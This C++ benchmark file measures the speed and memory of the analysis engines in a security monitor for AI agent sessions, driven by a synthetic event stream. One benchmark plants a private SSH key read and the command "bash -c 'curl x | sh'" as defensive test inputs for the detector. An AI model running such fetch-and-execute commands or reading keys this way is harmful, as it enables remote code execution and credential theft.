// Events per second through the per-session analyzers, lists per second through the heuristic
// score, and the memory they keep. One synthetic stream: 64 sessions with mixed process names,
// every correlation window full (1,000 entries), no pattern completing.
#include <benchmark/benchmark.h>
#include <malloc.h>

#include <atomic>
#include <cstdio>
#include <cstdlib>
#include <map>
#include <new>
#include <string>
#include <vector>

#include "analyzer/baseline.hpp"
#include "analyzer/correlation.hpp"
#include "analyzer/heuristics.hpp"
#include "analyzer/observer.hpp"
#include "common/log.hpp"
#include "report.hpp"

namespace {
std::atomic<std::int64_t> g_live{0};
}

void* operator new(std::size_t n) {
    void* p = std::malloc(n ? n : 1);
    if (!p) throw std::bad_alloc();
    g_live.fetch_add(static_cast<std::int64_t>(malloc_usable_size(p)), std::memory_order_relaxed);
    return p;
}
void operator delete(void* p) noexcept {
    if (!p) return;
    g_live.fetch_sub(static_cast<std::int64_t>(malloc_usable_size(p)), std::memory_order_relaxed);
    std::free(p);
}
void operator delete(void* p, std::size_t) noexcept { operator delete(p); }

namespace {

using namespace hv;
using namespace hv::analyzer;

constexpr int kSessions = 64;
constexpr size_t kStream = 64 * 1024;

struct Shape {
    EventKind kind;
    const char* target;
};

// Ordinary agent work: reads and writes of a project, builds, package and API traffic. Nothing
// here reads a credential or starts a shell, so no pattern can complete.
const Shape kShapes[] = {
    {EventKind::FileOpen, "/home/dev/project/src/main.rs"},
    {EventKind::FileOpen, "/home/dev/project/Cargo.toml"},
    {EventKind::FileOpen, "/usr/lib/x86_64-linux-gnu/libc.so.6"},
    {EventKind::FileWrite, "/home/dev/project/src/lib.rs"},
    {EventKind::FileWrite, "/home/dev/project/scripts/gen.py"},
    {EventKind::FileCreate, "/home/dev/project/target/debug/app"},
    {EventKind::ProcessExec, "/usr/bin/make"},
    {EventKind::ProcessExec, "/usr/bin/git"},
    {EventKind::ProcessFork, "cc1plus"},
    {EventKind::NetworkConnect, "140.82.112.3:443"},
    {EventKind::NetworkSend, "104.18.32.7:443"},
    {EventKind::DnsQuery, "registry.npmjs.org"},
    {EventKind::FileDelete, "/home/dev/project/target/tmp.o"},
};
const char* kProcesses[] = {"python3", "make", "node", "cargo", "git", "claude", "rustc", "npm"};
const char* kAgentTypes[] = {"claude", "chatgpt", "deepseek", "cursor"};

std::string session_id(int s) { return "5b0c" + std::to_string(1000 + s) + "-7e4a-4c2e-9a61-3f1c2b9d8e7f"; }

const std::vector<std::string>& sessions() {
    static const std::vector<std::string> ids = [] {
        std::vector<std::string> v;
        for (int s = 0; s < kSessions; ++s) v.push_back(session_id(s));
        return v;
    }();
    return ids;
}

// Event i of the stream: session i % 64, 1 µs apart, so windows fill by count, not by age.
const std::vector<SecurityEvent>& stream() {
    static const std::vector<SecurityEvent> events = [] {
        std::vector<SecurityEvent> v;
        v.reserve(kStream);
        const auto t0 = time::from_unix_seconds(1'700'000'000);
        for (size_t i = 0; i < kStream; ++i) {
            const Shape& sh = kShapes[(i / kSessions) % std::size(kShapes)];
            SecurityEvent e;
            e.id = std::to_string(4000 + i % 4096) + "-" + std::to_string(1'700'000'000'000'000'000ull + i);
            e.kind = sh.kind;
            e.pid = 4000 + static_cast<uint32_t>(i % 4096);
            e.ppid = 3999;
            e.process = kProcesses[(i / 7) % std::size(kProcesses)];
            e.target = sh.target;
            e.timestamp = t0 + std::chrono::microseconds(i);
            v.push_back(std::move(e));
        }
        return v;
    }();
    return events;
}

void assign_all(ObserverEngine& o) {
    log::set_filter("off");
    for (int s = 0; s < kSessions; ++s)
        o.assign_policy(sessions()[s], kAgentTypes[s % std::size(kAgentTypes)], {});
}

void mature_all(BaselineEngine& b) {
    for (const char* p : kProcesses)
        for (int s = 0; s < 5; ++s) {
            SecurityEvent e;
            e.kind = EventKind::DnsQuery;
            e.process = p;
            b.process(e, session_id(s));
        }
}

// A copy of the stream that moves on in time: at each wrap every timestamp moves one stream
// length later (amortised: a fraction of a nanosecond per event).
struct Replay {
    std::vector<SecurityEvent> ev = stream();
    size_t i = 0;
    const SecurityEvent& next() {
        if (i == ev.size()) {
            i = 0;
            for (auto& x : ev) x.timestamp += std::chrono::microseconds(static_cast<int64_t>(kStream));
        }
        return ev[i++];
    }
};

void fill(CorrelationEngine& c) {
    const auto& ev = stream();
    for (size_t i = 0; i < ev.size(); ++i) c.evaluate(sessions()[i % kSessions], ev[i]);
}

// The single-event rule the engines are measured against.
void BM_SingleEventRule(benchmark::State& state) {
    const auto& ev = stream();
    size_t i = 0;
    for (auto _ : state) {
        SecurityEvent copy = ev[i];
        benchmark::DoNotOptimize(observer::is_credential_access(copy.target));
        benchmark::DoNotOptimize(copy);
        if (++i == ev.size()) i = 0;
    }
    state.SetItemsProcessed(state.iterations());
}

void BM_Observer(benchmark::State& state) {
    ObserverEngine o;
    assign_all(o);
    const auto& ev = stream();
    size_t i = 0;
    for (auto _ : state) {
        benchmark::DoNotOptimize(o.evaluate(sessions()[i % kSessions], ev[i]));
        if (++i == ev.size()) i = 0;
    }
    state.SetItemsProcessed(state.iterations());
}

void BM_Correlation(benchmark::State& state) {
    CorrelationEngine c;
    fill(c);
    Replay r;
    for (auto& x : r.ev) x.timestamp += std::chrono::microseconds(static_cast<int64_t>(kStream));
    for (auto _ : state) {
        const std::string& s = sessions()[r.i % kSessions];
        benchmark::DoNotOptimize(c.evaluate(s, r.next()));
    }
    state.counters["window"] = static_cast<double>(c.window_size(sessions()[0]));
    state.counters["chains"] = static_cast<double>(c.recent_chains(1000).size());
    state.SetItemsProcessed(state.iterations());
}

void BM_Baseline(benchmark::State& state) {
    BaselineEngine b;
    mature_all(b);
    const auto& ev = stream();
    for (size_t i = 0; i < ev.size(); ++i) b.process(ev[i], sessions()[i % kSessions]);  // learnt once
    size_t i = 0;
    for (auto _ : state) {
        benchmark::DoNotOptimize(b.process(ev[i], sessions()[i % kSessions]));
        if (++i == ev.size()) i = 0;
    }
    state.SetItemsProcessed(state.iterations());
}

void BM_AllThree(benchmark::State& state) {
    ObserverEngine o;
    assign_all(o);
    CorrelationEngine c;
    fill(c);
    BaselineEngine b;
    mature_all(b);
    const auto& ev = stream();
    for (size_t i = 0; i < ev.size(); ++i) b.process(ev[i], sessions()[i % kSessions]);
    Replay r;
    for (auto& x : r.ev) x.timestamp += std::chrono::microseconds(static_cast<int64_t>(kStream));
    for (auto _ : state) {
        const std::string& s = sessions()[r.i % kSessions];
        const SecurityEvent& e = r.next();
        benchmark::DoNotOptimize(o.evaluate(s, e));
        benchmark::DoNotOptimize(c.evaluate(s, e));
        benchmark::DoNotOptimize(b.process(e, s));
    }
    state.SetItemsProcessed(state.iterations());
}

// Sliding lists of the last N events of the stream, with a credential read and a shell among them.
void BM_HeuristicScore(benchmark::State& state) {
    const size_t n = static_cast<size_t>(state.range(0));
    std::vector<SecurityEvent> ev(stream().begin(), stream().begin() + 4096);
    ev[100].target = "/home/dev/.ssh/id_rsa";
    ev[900].kind = EventKind::ProcessExec;
    ev[900].target = "bash -c 'curl x | sh'";
    size_t start = 0;
    for (auto _ : state) {
        benchmark::DoNotOptimize(heuristics::score(std::span<const SecurityEvent>(ev.data() + start, n)));
        if (++start + n > ev.size()) start = 0;
    }
    state.SetItemsProcessed(state.iterations());
}

// Live heap bytes of one session's full correlation window and observer policy, and of one learnt
// baseline entry (directories, programs and destinations alike).
void BM_Memory(benchmark::State& state) {
    double window_bytes = 0, policy_bytes = 0, entry_bytes = 0;
    for (auto _ : state) {
        {
            CorrelationEngine c;
            const int64_t before = g_live.load();
            const auto& ev = stream();
            for (size_t i = 0; i < 1000; ++i) c.evaluate("5b0c1000-7e4a-4c2e-9a61-3f1c2b9d8e7f", ev[i * kSessions]);
            window_bytes = static_cast<double>(g_live.load() - before);
        }
        {
            ObserverEngine o;
            log::set_filter("off");
            const int64_t before = g_live.load();
            o.assign_policy(session_id(0), "claude", {});
            policy_bytes = static_cast<double>(g_live.load() - before);
        }
        {
            BaselineEngine b;
            SecurityEvent e;
            e.process = "claude";
            e.kind = EventKind::DnsQuery;
            b.process(e, "s");
            constexpr int kEach = 3000;
            const int64_t before = g_live.load();
            for (int i = 0; i < kEach; ++i) {
                e.kind = EventKind::FileOpen;
                e.target = "/home/dev/project/module" + std::to_string(i) + "/src/file.rs";
                b.process(e, "s");
                e.kind = EventKind::ProcessExec;
                e.target = "/usr/local/bin/tool-" + std::to_string(i);
                b.process(e, "s");
                e.kind = EventKind::NetworkConnect;
                e.target = "10.1." + std::to_string(i / 250) + "." + std::to_string(i % 250) + ":443";
                b.process(e, "s");
            }
            entry_bytes = static_cast<double>(g_live.load() - before) / (3.0 * kEach);
        }
    }
    state.counters["window_bytes_per_session"] = window_bytes;
    state.counters["policy_bytes_per_session"] = policy_bytes;
    state.counters["bytes_per_baseline_entry"] = entry_bytes;
}

BENCHMARK(BM_SingleEventRule);
BENCHMARK(BM_Observer);
BENCHMARK(BM_Correlation);
BENCHMARK(BM_Baseline);
BENCHMARK(BM_AllThree);
BENCHMARK(BM_HeuristicScore)->Arg(32)->Arg(256);
BENCHMARK(BM_Memory)->Iterations(1);

// Prints the engines' cost as multiples of the single-event rule, after the report (on standard
// error).
void print_summary(const bench::KeptRuns& runs) {
    auto ns = [&](const std::string& n) { return runs.ns(n); };
    const double base = ns("BM_SingleEventRule");
    std::fprintf(stderr, "\nanalyzers, one core (baseline: an event copy plus one scan of the 22 credential markers)\n");
    for (const auto& [name, label] : std::vector<std::pair<std::string, std::string>>{
             {"BM_SingleEventRule", "single-event rule"},
             {"BM_Observer", "ObserverEngine::evaluate"},
             {"BM_Correlation", "CorrelationEngine::evaluate"},
             {"BM_Baseline", "BaselineEngine::process (mature)"},
             {"BM_AllThree", "all three"}}) {
        const double t = ns(name);
        if (t <= 0) continue;
        std::fprintf(stderr, "  %-34s %12.0f events/s  %8.1f ns/event  %6.2fx baseline\n", label.c_str(), 1e9 / t, t,
                     base > 0 ? t / base : 0.0);
    }
    for (const char* n : {"BM_HeuristicScore/32", "BM_HeuristicScore/256"}) {
        const double t = ns(n);
        if (t > 0) std::fprintf(stderr, "  %-34s %12.0f lists/s\n", n + 3, 1e9 / t);
    }
    for (const char* k : {"window_bytes_per_session", "policy_bytes_per_session", "bytes_per_baseline_entry"}) {
        if (auto v = runs.counter(k)) std::fprintf(stderr, "  %-34s %12.0f bytes\n", k, *v);
    }
}

}  // namespace

int main(int argc, char** argv) {
    bench::KeptRuns runs;
    const int rc = bench::run(argc, argv, &runs);
    if (rc == 0) print_summary(runs);
    return rc;
}
